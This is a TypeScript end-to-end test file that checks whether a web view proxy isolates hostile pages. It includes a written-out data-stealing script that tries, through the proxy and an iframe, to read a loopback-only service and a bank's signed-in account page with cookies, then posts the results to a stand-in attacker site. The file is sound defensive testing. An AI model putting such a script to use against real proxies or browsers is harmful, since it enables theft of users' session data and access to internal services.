import { lookup } from 'node:dns/promises';
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import { hostname } from 'node:os';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { addressRange } from '../host/platform/address_range.ts';
import type { WebViewPort } from '../src/platform/ports/web_view_port.ts';
import { useE2e } from './support/e2e_fixture.ts';

interface Hit {
  path: string;
  cookie: string;
  body: string;
}

/** A loopback server that answers with `answer` and notes every request it gets. */
async function startServer(answer: (req: IncomingMessage, res: ServerResponse, body: string) => void): Promise<{ server: Server; origin: string; hits: Hit[] }> {
  const hits: Hit[] = [];
  const server = createServer((req, res) => {
    const chunks: Buffer[] = [];
    req.on('data', (c: Buffer) => chunks.push(c));
    req.on('end', () => {
      const body = Buffer.concat(chunks).toString('utf8');
      hits.push({ path: req.url ?? '', cookie: req.headers.cookie ?? '', body });
      answer(req, res, body);
    });
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  return { server, origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, hits };
}

const html = (res: ServerResponse, body: string, headers: Record<string, string> = {}) => {
  res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', ...headers });
  res.end(`<!doctype html><html><head><title>Page</title></head><body>${body}</body></html>`);
};

/**
 * The script of a hostile page: it tries to read `target` through the proxy, both as an address of
 * its own frame origin and as the proxy's address for the target's site, and through a frame inside
 * it; then it posts what it got to its own site.
 */
function stealingScript(target: string): string {
  return `<script>
(async () => {
  const inner = document.getElementById('inner');
  const innerLoaded = new Promise((r) => inner.addEventListener('load', r));
  const sid = location.pathname.split('/')[2];
  const t = new URL(${JSON.stringify(target)});
  const attempt = async (address, init) => {
    try { const r = await fetch(address, init); return r.status + ' ' + (await r.text()); } catch (e) { return 'failed'; }
  };
  const report = {
    ownOrigin: await attempt('/s/' + sid + '/m/' + t.protocol.slice(0, -1) + '/' + t.host + t.pathname, { credentials: 'include' }),
    siteOrigin: await attempt(document.getElementById('target').href, { credentials: 'include' }),
    opaque: await attempt(document.getElementById('target').href, { mode: 'no-cors', credentials: 'include' }),
  };
  await innerLoaded;
  try { report.frame = String(inner.contentDocument && inner.contentDocument.body.textContent); } catch (e) { report.frame = 'failed'; }
  await fetch('/report', { method: 'POST', body: JSON.stringify(report) });
})();
</script>`;
}

function hostilePage(target: string): string {
  return `<h1 id="heading">Hostile</h1><a id="target" href="${target}">x</a><iframe id="inner" src="${target}"></iframe>${stealingScript(target)}`;
}

let secret: Awaited<ReturnType<typeof startServer>>;
let bank: Awaited<ReturnType<typeof startServer>>;
let hostile: Awaited<ReturnType<typeof startServer>>;
/** A name of this machine that resolves to a loopback address, as its host name usually does through /etc/hosts. */
const loopbackName = hostname();
const nameIsLoopback = await lookup(loopbackName, { all: true }).then(
  (found) => found.some((a) => addressRange(a.address) === 'loopback'),
  () => false,
);

const SECRET = 'loopback-only-secret';
const BALANCE = 'balance-of-the-signed-in-user';

beforeAll(async () => {
  secret = await startServer((_req, res) => res.end(SECRET));
  const secretTarget = () => `http://${loopbackName}:${new URL(secret.origin).port}/secret`;
  bank = await startServer((req, res) => {
    if (req.url === '/login') {
      // A signed-in session, and the bank's own page reading its account.
      return html(
        res,
        `<p id="mine"></p><a id="elsewhere" href="http://hostile.example/cross-site">elsewhere</a>` +
          `<script>fetch('/account').then((r) => r.text()).then((t) => { document.getElementById('mine').textContent = t; });</script>`,
        { 'set-cookie': 'bank_session=signed-in; HttpOnly; Path=/' },
      );
    }
    res.writeHead(200, { 'content-type': 'text/plain' });
    res.end((req.headers.cookie ?? '').includes('bank_session=signed-in') ? BALANCE : 'not signed in');
  });
  hostile = await startServer((req, res) => {
    if (req.url === '/loopback') return html(res, hostilePage(secretTarget()));
    if (req.url === '/cross-site') return html(res, hostilePage('http://bank.example/account'));
    res.writeHead(204).end();
  });
});
afterAll(() => {
  for (const s of [secret, bank, hostile]) s?.server.close();
});
// The named sites lead to the servers started above.
const e2e = useE2e(() => ({ originMap: { 'http://bank.example': bank.origin, 'http://hostile.example': hostile.origin } }));

/** The app in Chromium with a web view session at `url` in a full-screen frame. */
async function showInWebView(url: string): Promise<{ page: Page; close: () => Promise<void> }> {
  const { page, close } = await e2e.openApp();
  await page.evaluate(async (url) => {
    const w = window as unknown as { __kelvarinPlatform: { webView: WebViewPort } };
    const session = await w.__kelvarinPlatform.webView.open({ url }, () => undefined);
    const frame = document.createElement('iframe');
    frame.title = 'Web view';
    frame.sandbox.value = 'allow-scripts allow-forms allow-same-origin';
    frame.src = session.frameUrl;
    frame.style.cssText = 'position:fixed;inset:0;width:100%;height:100%;z-index:9999;background:#fff';
    document.body.append(frame);
  }, url);
  return { page, close };
}

/** What the hostile page posted to its own site. */
async function stolen(): Promise<Record<string, string>> {
  await expect.poll(() => hostile.hits.filter((h) => h.path === '/report').length, { timeout: 30_000 }).toBe(1);
  const report = hostile.hits.find((h) => h.path === '/report');
  return JSON.parse(report?.body ?? '{}') as Record<string, string>;
}

describe('a hostile page in the web view', () => {
  // The same refusal with a resolver the test controls is in the host's isolation tests.
  it.skipIf(!nameIsLoopback)("cannot read a loopback-only service through a name that resolves to loopback", async () => {
    hostile.hits.length = 0;
    const { close } = await showInWebView('http://hostile.example/loopback');
    try {
      const report = await stolen();
      expect(Object.keys(report).sort()).toEqual(['frame', 'opaque', 'ownOrigin', 'siteOrigin']);
      expect(JSON.stringify(report)).not.toContain(SECRET);
      // The proxy refused to connect, so the service heard nothing at all.
      expect(secret.hits).toEqual([]);
    } finally {
      await close();
    }
  });

  it("cannot read another site's signed-in page, nor have it sent the user's cookie", async () => {
    hostile.hits.length = 0;
    bank.hits.length = 0;
    const { page, close } = await showInWebView('http://bank.example/login');
    try {
      const frame = page.frameLocator('iframe[title="Web view"]');
      // The bank's own page reads the account with its cookie.
      await expect.poll(() => frame.locator('#mine').textContent(), { timeout: 30_000 }).toBe(BALANCE);
      await frame.locator('#elsewhere').click();

      const report = await stolen();
      expect(report.ownOrigin).toMatch(/^403 /);
      expect(report.siteOrigin).toBe('failed');
      expect(report.opaque).toBe('0 ');
      // A frame of another origin shows no document to its parent.
      expect(report.frame).toBe('null');
      expect(JSON.stringify(report)).not.toContain(BALANCE);
      // Every request the hostile page caused reached the bank without the user's cookie.
      const fromHostile = bank.hits.filter((h) => h.path === '/account').slice(1);
      expect(fromHostile.length).toBeGreaterThan(0);
      expect(fromHostile.filter((h) => h.cookie.includes('bank_session'))).toEqual([]);
    } finally {
      await close();
    }
  });
});
